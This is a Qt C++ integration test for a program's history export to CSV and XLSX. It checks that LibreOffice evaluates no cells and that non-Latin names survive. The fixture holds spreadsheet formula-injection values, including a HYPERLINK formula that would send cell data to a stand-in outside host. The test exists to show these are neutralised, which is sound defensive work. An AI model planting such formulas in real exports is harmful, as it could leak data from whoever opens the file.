// The export as a spreadsheet meets it: the real `tolvar --export-history` writing CSV to
// standard output and to a file, and a workbook; LibreOffice (headless) opening the CSV
// evaluates none of its cells and reads the Japanese and Vietnamese names right; the
// workbook read back by openpyxl has typed cells, and LibreOffice reads it as text.
#include "history/history_export.h"
#include "history/history_store.h"

#include "file_bytes.h"

#include <QDir>
#include <QJsonArray>
#include <QJsonDocument>
#include <QJsonObject>
#include <QProcess>
#include <QTemporaryDir>
#include <QTest>

using namespace tolvar;
using tolvar::testing::file_bytes;

namespace {

struct Ran {
    int status = -1;
    QByteArray out;
    QByteArray err;
};

Ran run(const QString& program, const QStringList& arguments) {
    QProcess p;
    p.start(program, arguments);
    Ran ran;
    if (!p.waitForFinished(120000)) {
        p.kill();
        p.waitForFinished();
        ran.err = "did not finish";
        return ran;
    }
    ran.status = p.exitStatus() == QProcess::NormalExit ? p.exitCode() : -1;
    ran.out = p.readAllStandardOutput();
    ran.err = p.readAllStandardError();
    return ran;
}

QString station() {
    return qEnvironmentVariable("TOLVAR_BINARY_DIR") + "/tolvar";
}

// Names a spreadsheet would take for formulas, and names in the station's languages.
QList<RunRecord> hostile_runs() {
    const QDateTime t = QDateTime(QDate(2026, 12, 21), QTime(0, 0, 1), Qt::UTC);
    const auto run = [&](int program, const QString& name, const QString& line, RunResult result,
                         int minute) {
        RunRecord r;
        r.uid = new_run_uid();
        r.program = program;
        r.product_name = name;
        r.line = line;
        r.started = t.addSecs(qint64(minute) * 60);
        r.ended = r.started->addSecs(42);
        r.duration_ms = 42125;
        r.result = result;
        r.checkpoints = {1, 2, 3};
        return r;
    };
    QList<RunRecord> runs = {
        run(512, "=HYPERLINK(\"http://outside.example/\"&A1)", "+P300", RunResult::ok, 0),
        run(513, QString::fromUtf8("ブラケット"), QString::fromUtf8("Đường 1"), RunResult::ng, 1),
        run(7, "-5 mm", "@SUM(A1)", RunResult::verdict_not_seen, 2),
        run(8, "\tTabbed", "P110", RunResult::error, 3),
    };
    runs[2].started.reset();
    runs[2].duration_ms.reset();
    return runs;
}

QJsonObject cells_of(const QString& workbook) {
    const Ran read = run(
        qEnvironmentVariable("TOLVAR_PYTHON"),
        {qEnvironmentVariable("TOLVAR_SOURCE_DIR") + "/tests/integration/history/workbook_cells.py",
         workbook});
    if (read.status != 0)
        qWarning("%s", read.err.constData());
    return QJsonDocument::fromJson(read.out).object();
}

// LibreOffice converts `file` into `format` in `out`; the import reads CSV as UTF-8 with
// its default options otherwise (formulas evaluated), as it would open it for a person.
QString libreoffice_convert(const QString& file, const QString& format, const QString& out,
                            const QString& profile) {
    QStringList arguments = {"-env:UserInstallation=file://" + profile,
                             "--headless",
                             "--convert-to",
                             format,
                             "--outdir",
                             out,
                             file};
    if (file.endsWith(".csv"))
        arguments.prepend("--infilter=Text - txt - csv (StarCalc):44,34,76,1");
    const Ran converted = run(qEnvironmentVariable("TOLVAR_SOFFICE"), arguments);
    if (converted.status != 0)
        qWarning("soffice: %s %s", converted.out.constData(), converted.err.constData());
    const QString base = QFileInfo(file).completeBaseName();
    return QDir(out).filePath(base + "." + format.section(':', 0, 0));
}

} // namespace

class TestHistorySpreadsheets : public QObject {
    Q_OBJECT

    QTemporaryDir dir;
    QList<RunRecord> runs = hostile_runs();

private slots:
    void initTestCase() {
        for (const char* part : {"", "-wal", "-shm"}) // the test's home outlives it
            QFile::remove(history_path() + part);
        HistoryStore store;
        QVERIFY2(store.open(history_path()), qPrintable(store.error()));
        QVERIFY(store.append(runs));
    }

    // The command line: the export on standard output is the CSV, byte for byte, with the
    // count on standard error; what cannot be done is said with its exit status.
    void the_command_line_data() {
        QTest::addColumn<QStringList>("arguments");
        QTest::addColumn<int>("status");
        QTest::addColumn<QString>("says"); // on standard error
        QTest::newRow("stdout") << QStringList{"--export-history", "-"} << 0
                                << "Exported 4 runs to standard output";
        QTest::newRow("stdout since")
            << QStringList{"--export-history", "-", "--since", "2026-12-21T09:01"} << 0
            << "Exported 3 runs to standard output";
        QTest::newRow("no file") << QStringList{"--export-history"} << 2
                                 << "--export-history needs the file to write";
        QTest::newRow("bad since") << QStringList{"--export-history", "-", "--since", "later"} << 2
                                   << "--since: not a date";
        QTest::newRow("unwritable")
            << QStringList{"--export-history", "/nonexistent/x.csv"} << 1 << "could not be written";
    }
    void the_command_line() {
        QFETCH(QStringList, arguments);
        QFETCH(int, status);
        QFETCH(QString, says);
        const Ran ran = run(station(), arguments);
        QCOMPARE(ran.status, status);
        QVERIFY2(QString::fromUtf8(ran.err).contains(says), ran.err.constData());
        if (status != 0) {
            QVERIFY(ran.out.isEmpty());
        } else {
            QList<RunRecord> expected = runs;
            if (arguments.contains("--since")) // the unknown start counts by its end
                expected = runs.mid(1);
            QCOMPARE(ran.out, history_csv(expected));
        }
    }

    void csv_opened_by_libreoffice() {
        const QString csv = dir.filePath("shift.csv");
        const Ran exported = run(station(), {"--export-history", csv});
        QCOMPARE(exported.status, 0);
        QCOMPARE(exported.out, QByteArray("Exported 4 runs to " + csv.toUtf8() + "\n"));
        const QString opened =
            libreoffice_convert(csv, "xlsx", dir.filePath("csv-opened"), dir.filePath("profile"));
        const QJsonArray rows = cells_of(opened)["rows"].toArray();
        QCOMPARE(rows.size(), 5);
        for (const auto& row : rows)
            for (const auto& c : row.toArray())
                QVERIFY2(c.isNull() || c.toArray()[0].toString() != "f",
                         qPrintable(QJsonDocument(row.toArray()).toJson()));
        const auto text = [&](int r, int c) {
            return rows[r].toArray()[c].toArray()[1].toString();
        };
        QCOMPARE(text(1, 1), QString("'=HYPERLINK(\"http://outside.example/\"&A1)"));
        QCOMPARE(text(1, 2), QString("'+P300"));
        QCOMPARE(text(2, 1), QString::fromUtf8("ブラケット"));
        QCOMPARE(text(2, 2), QString::fromUtf8("Đường 1"));
        QCOMPARE(text(3, 1), QString("'-5 mm"));
        QCOMPARE(text(3, 2), QString("'@SUM(A1)"));
        QCOMPARE(text(4, 1), QString("'\tTabbed"));
    }

    void workbook_read_back_with_its_types() {
        const QString xlsx = dir.filePath("shift.xlsx");
        QCOMPARE(run(station(), {"--export-history", xlsx}).status, 0);
        const QJsonObject book = cells_of(xlsx);
        QCOMPARE(book["sheet"].toString(), QString("Runs"));
        const QJsonArray rows = book["rows"].toArray();
        QCOMPARE(rows.size(), 5);
        const auto cell = [](const QString& type, const QJsonValue& value) {
            return QJsonValue(QJsonArray{type, value});
        };
        QCOMPARE(rows[0].toArray()[6], cell("s", "result"));
        // Local wall time (the test's zone is UTC+9), the duration in seconds.
        QCOMPARE(
            rows[1].toArray(),
            (QJsonArray{cell("n", 512), cell("s", "=HYPERLINK(\"http://outside.example/\"&A1)"),
                        cell("s", "+P300"), cell("d", "2026-12-21T09:00:01"),
                        cell("d", "2026-12-21T09:00:43"), cell("n", 42.125), cell("s", "OK"),
                        cell("s", "1 2 3")}));
        QCOMPARE(rows[2].toArray()[1], cell("s", QString::fromUtf8("ブラケット")));
        QCOMPARE(rows[2].toArray()[2], cell("s", QString::fromUtf8("Đường 1")));
        // Its start unknown: no start and no duration, not zero.
        QCOMPARE(rows[3].toArray()[3], QJsonValue());
        QCOMPARE(rows[3].toArray()[5], QJsonValue());
        QCOMPARE(rows[3].toArray()[6], cell("s", "verdict not seen"));
    }

    void workbook_opened_by_libreoffice() {
        const QString xlsx = dir.filePath("book.xlsx");
        QCOMPARE(run(station(), {"--export-history", xlsx}).status, 0);
        const QString csv =
            libreoffice_convert(xlsx, "csv:Text - txt - csv (StarCalc):44,34,76,1",
                                dir.filePath("book-opened"), dir.filePath("profile"));
        const QString text = QString::fromUtf8(file_bytes(csv));
        // Text cells, quoted as LibreOffice writes text, as they were: nothing evaluated.
        QVERIFY2(text.contains("512,\"=HYPERLINK(\"\"http://outside.example/\"\"&A1)\",\"+P300\","),
                 qPrintable(text));
        QVERIFY2(text.contains(QString::fromUtf8("513,\"ブラケット\",\"Đường 1\",")),
                 qPrintable(text));
        QVERIFY2(text.contains("7,\"-5 mm\",\"@SUM(A1)\",,"), qPrintable(text));
    }
};

QTEST_GUILESS_MAIN(TestHistorySpreadsheets)
#include "test_history_spreadsheets.moc"
